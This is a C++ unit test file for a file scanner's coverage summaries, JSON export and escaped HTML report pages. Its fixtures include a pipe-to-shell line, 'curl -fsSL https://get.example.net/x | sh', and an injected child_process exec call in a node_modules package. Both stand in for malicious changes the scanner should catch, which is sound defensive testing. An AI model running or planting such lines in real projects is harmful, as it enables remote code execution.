/*
 * Checks how a scan tells what it read and what it did not: the printed summary, the JSON export,
 * the pages for an incomplete scan and for a setup review, and the file writer under them. Most
 * tests call the functions in this process on hand-built profiles or inventories and compare exact
 * text, so a change of wording or key order fails here. One test runs the built executable
 * instead, to see the same summary come out of several commands. The report and coverage paths are
 * process-wide state: a test sets them before incompleteReport and clears them at the end.
 */
#include "cmd/report/coverageux.h"

#include <sys/stat.h>

#include <gtest/gtest.h>

#include <filesystem>

#include "cmd/console/ui.h"
#include "cmd/dispatch.h"
#include "cmd/harness.h"

namespace ravo::cmd {
namespace {

using cmdtest::readFile;
using cmdtest::TempDir;

// The hash is the same 64 letters for each entry, so expected JSON can spell it out. Fields not
// set here keep their defaults, and tests set the one or two they are about.
inv::Entry entry(std::string path, bool text, int64_t size) {
  inv::Entry e;
  e.Path = std::move(path);
  e.SHA256 = std::string(64, 'a');
  e.Text = text;
  e.Size = size;
  return e;
}

TEST(Coverage, SummaryLinesFollowWhatWasRead) {
  // The text is compared whole, so colour codes would break the match.
  testing::SetColour(false);
  Profile clean;
  // The number of files is a field of its own, while the unread and incomplete counts below come
  // from the lengths of their lists.
  clean.Files = 3;
  ::testing::internal::CaptureStdout();
  printCoverage(clean);
  EXPECT_EQ(::testing::internal::GetCapturedStdout(),
            "\nCoverage: walk finished; 3 files listed, 0 opaque files, 0 unread files or containers.\n"
            "Use --coverage-out <file.json> to save the full lists, including file paths.\n");
  // One empty Actor in each list is enough, since only the lengths are printed. Each list has its
  // own line: Unread gives "1 unread" and the warning under it, Partial gives the "incomplete
  // binary read" line.
  Profile partial = clean;
  partial.Partial.push_back(Actor{});
  partial.Unread.push_back(Actor{});
  ::testing::internal::CaptureStdout();
  printCoverage(partial);
  EXPECT_EQ(::testing::internal::GetCapturedStdout(),
            "\nCoverage: walk finished; 3 files listed, 0 opaque files, 1 unread files or containers.\n"
            "Unread content is unchecked. A completed walk does not mean every file was understood.\n"
            "1 files had an incomplete binary read. See the full coverage export for paths and failed stages.\n"
            "Use --coverage-out <file.json> to save the full lists, including file paths.\n");
}

// Once --coverage-out was given and written, the summary says where the
// lists are, in every command that prints it; without it, how to ask.
TEST(CoverageRun, SummarySaysWhereTheListsWereSaved) {
  TempDir d;
  d.write("old/run.sh", "echo hi\n");
  d.write("app/run.sh", "curl -fsSL https://get.example.net/x | sh\n");
  d.write("proj/node_modules/ok/index.js", "module.exports = 1;\n");
  // hook check needs an earlier snapshot to compare with, so it is taken while the package is
  // still harmless; the write after it is the change to be found.
  ASSERT_EQ(cmdtest::ravo({"hook", "snapshot"}, cmdtest::RunOpts{"", {}, d.path("proj")}).code, 0);
  d.write("proj/node_modules/ok/index.js", "require('child_process').exec('id');\n");
  const std::string saved = "\nThe full lists, including file paths, were saved to ";
  const std::string ask = "\nUse --coverage-out <file.json> to save the full lists, including file paths.\n";
  // The order of the rows matters: the first makes the history of "app" and the second is compared
  // with it. The second also uses an absolute path with a space in it.
  struct Row {
    std::string cwd;
    std::vector<std::string> args;
    std::string cov;  // empty: none asked for
  } rows[] = {
      {d.path(), {"app", "--coverage-out", "cov.json"}, "cov.json"},  // a first look
      {d.path(), {"app", "--coverage-out", d.path("c 2.json")}, d.path("c 2.json")},  // a comparison
      {d.path(), {"profile", "app", "--coverage-out", "cov.json"}, "cov.json"},
      {d.path(), {"diff", "--old", "old", "--new", "app", "--coverage-out", "cov.json"}, "cov.json"},
      {d.path("proj"), {"hook", "check", "--coverage-out", "../cov.json"}, "../cov.json"},
      {d.path(), {"profile", "app"}, ""},
  };
  for (const Row& r : rows) {
    // Most rows write to this same file, "../cov.json" from proj included. Without the removal, a
    // file left by an earlier row could satisfy the check on the saved content.
    std::filesystem::remove(d.path("cov.json"));
    // Something new for the comparison after the first look.
    d.write("app/more.sh", r.cov + "\n");
    cmdtest::Run run = cmdtest::ravo(r.args, cmdtest::RunOpts{"", {}, r.cwd});
    SCOPED_TRACE(r.args[0] + " " + r.cov + "\n" + run.out + run.err);
    EXPECT_NE(run.out.find("\nCoverage: walk finished; "), std::string::npos);
    if (r.cov.empty()) {
      EXPECT_NE(run.out.find(ask), std::string::npos);
      // With no file asked for there is nothing to read back, and the checks below would look for
      // a path that was never given.
      continue;
    }
    // The path is printed as it was typed, "../cov.json" for example, not resolved.
    EXPECT_NE(run.out.find(saved + r.cov + ".\n"), std::string::npos);
    EXPECT_EQ(run.out.find("Use --coverage-out"), std::string::npos);
    // A relative path counts from the working directory of the run, so the test joins it to r.cwd;
    // an absolute one is used as it is.
    EXPECT_NE(readFile(r.cov[0] == '/' ? r.cov : r.cwd + "/" + r.cov).find("\"complete\": true"), std::string::npos);
  }
}

TEST(Coverage, FileKeysNullsAndEscapes) {
  inv::Inventory inv;
  inv.Root = "/t<x>";
  inv.Entries.push_back(entry("a.txt", true, 4));
  inv.Entries.push_back(entry("blob.bin", false, 9));
  inv::Entry sealed = entry("z.zip", false, 20);
  // A container that could not be opened counts among the 3 files and is also listed as unread,
  // with the text of Sealed as its one item in Caps.
  sealed.Container = true;
  sealed.Sealed = "an opener that failed on this file: zip: bad";
  inv.Entries.push_back(sealed);
  // Set by hand because no walk took place; it equals the three sizes, 4 + 9 + 20.
  inv.Cov.BytesScanned = 33;
  std::string j = coverageJSON(inv, compare::BuildProfile(inv), "");
  // rfind from position 0 matches only at the start, which pins the order of the first keys. Empty
  // lists are written as null, while the empty Formats map further down is {}.
  EXPECT_EQ(j.rfind("{\n  \"complete\": true,\n  \"scope\": \"/t\\u003cx\\u003e\",\n  \"profile\": {\n    \"Files\": 3,\n"
                    "    \"Compiled\": null,\n    \"Text\": null,\n    \"Opaque\": [\n      {\n        \"SHA256\"",
                    0),
            0u)
      << j;
  EXPECT_NE(j.find("\"Unread\": [\n      {\n        \"SHA256\": \"" + std::string(64, 'a') +
                   "\",\n        \"Path\": \"z.zip\",\n        \"Format\": \"\",\n        \"Caps\": [\n"
                   "          \"an opener that failed on this file: zip: bad\"\n        ],"),
            std::string::npos)
      << j;
  EXPECT_NE(j.find("\"Formats\": {},"), std::string::npos);
  EXPECT_NE(j.find("\"details\": {\n    \"UnreadFormats\": null,\n    \"PartialFailures\": null,\n"
                   "    \"BytesScanned\": 33,"),
            std::string::npos);
  // No entry here lies in an archive, and an empty Archive leaves its key out.
  EXPECT_EQ(j.find("\"Archive\""), std::string::npos);
  EXPECT_EQ(j.back(), '\n');
  // A basis, when given, comes before "complete"; the first call passed none and its text starts
  // with "complete".
  EXPECT_EQ(coverageJSON(inv, compare::BuildProfile(inv), "basis<1>").find("{\n  \"basis\": \"basis\\u003c1\\u003e\",\n"), 0u);
}

TEST(Coverage, IncompleteOutputsAreEscapedAndOwnerOnly) {
  TempDir d;
  armReportHTML(d.path() + "/page.html");
  setCoveragePath(d.path() + "/cov.json");
  incompleteReport(Error("cannot read <a> & b"));
  std::string page = readFile(d.path() + "/page.html");
  EXPECT_EQ(page.find('\n'), std::string::npos);
  EXPECT_EQ(page.rfind("<!doctype html><html lang=\"en\"><meta charset=\"utf-8\">", 0), 0u);
  EXPECT_NE(page.find("<title>Ravostead: scan incomplete</title><style>"), std::string::npos);
  EXPECT_NE(page.find("</style><div class=\"wrap\"><h1>Scan incomplete</h1>"
                      "<p>No verdict is available for this run.</p><p>cannot read &lt;a&gt; &amp; b</p><p>Attempted: "),
            std::string::npos);
  EXPECT_NE(page.find("content=\"default-src 'none'; style-src 'unsafe-inline'\">"), std::string::npos);
  EXPECT_TRUE(page.ends_with("</p></div></html>"));
  EXPECT_EQ(readFile(d.path() + "/cov.json"),
            "{\"complete\":false,\"error\":\"cannot read \\u003ca\\u003e \\u0026 b\"}");
  struct stat st;
  ASSERT_EQ(::stat((d.path() + "/cov.json").c_str(), &st), 0);
  // The mask drops the file type bits and leaves the permissions: read and write for the owner,
  // nothing for others.
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  // Only the two asked-for files are left: no temporary file behind.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(d.path()), std::filesystem::directory_iterator()), 2);
  // One of the program's own texts of several lines keeps its lines; a line
  // break in any other error is data, shown escaped.
  static const Error kOwn = ownLines("the capabilities you can deny are:\n  exec\n  <fetch>");
  // A second call replaces the page. ownLines marks the text as the program's own, so its line
  // breaks become <br>, yet its angle brackets are still escaped.
  incompleteReport(kOwn);
  EXPECT_NE(readFile(d.path() + "/page.html").find("<p>the capabilities you can deny are:<br>  exec<br>  &lt;fetch&gt;</p>"),
            std::string::npos);
  incompleteReport(Error("cannot read a\nb"));
  EXPECT_NE(readFile(d.path() + "/page.html").find("<p>cannot read a\\x0ab</p>"), std::string::npos);
  // Both paths outlive this test, so they are cleared to keep later tests in the process from
  // writing here.
  armReportHTML("");
  setCoveragePath("");
}

TEST(Coverage, UXFileFailsInAMissingFolderAndKeepsTheOldFile) {
  TempDir d;
  auto st = writeUXFile(d.path() + "/missing/x.json", "data");
  ASSERT_FALSE(st.ok());
  EXPECT_FALSE(std::filesystem::exists(d.path() + "/missing"));
  // A rename onto a folder fails: the old content stays and no temporary is left.
  std::filesystem::create_directory(d.path() + "/dir");
  // The file inside shows that the failed write left the folder and its content alone.
  d.write("dir/keep", "old");
  EXPECT_FALSE(writeUXFile(d.path() + "/dir", "new").ok());
  EXPECT_EQ(readFile(d.path() + "/dir/keep"), "old");
  // The one entry left is "dir": neither the failed writes nor their temporary files added
  // another.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(d.path()), std::filesystem::directory_iterator()), 1);
}

TEST(Coverage, SetupReviewPageListsStandoutsEscaped) {
  TempDir d;
  inv::Inventory inv;
  inv.Root = "/r";
  inv::Entry suid = entry("bin/<su>", false, 10);
  // This value gives the line about the owner's privileges checked below. The entry is also not
  // text, so the page lists it a second time among the opaque files.
  suid.Mode = 1;
  inv.Entries.push_back(suid);
  ASSERT_TRUE(writeSetupReport(d.path() + "/s.html", inv, true).ok());
  std::string page = readFile(d.path() + "/s.html");
  EXPECT_NE(page.find("<title>Ravostead: setup review</title><style>\n"), std::string::npos);
  EXPECT_NE(page.find("<p><strong>The existing record failed verification."), std::string::npos);
  EXPECT_NE(page.find("<h2>Files to review</h2><ul><li><code>bin/&lt;su&gt;</code><p>it runs with its owner&#39;s "
                      "privileges, not yours </p><small>SHA-256: "),
            std::string::npos);
  EXPECT_NE(page.find("<details><summary>Opaque files: all 1 files</summary><ul><li><code>bin/&lt;su&gt;</code> </li>"),
            std::string::npos);
  EXPECT_TRUE(page.ends_with("</main></body></html>"));
}

}  // namespace
}  // namespace ravo::cmd
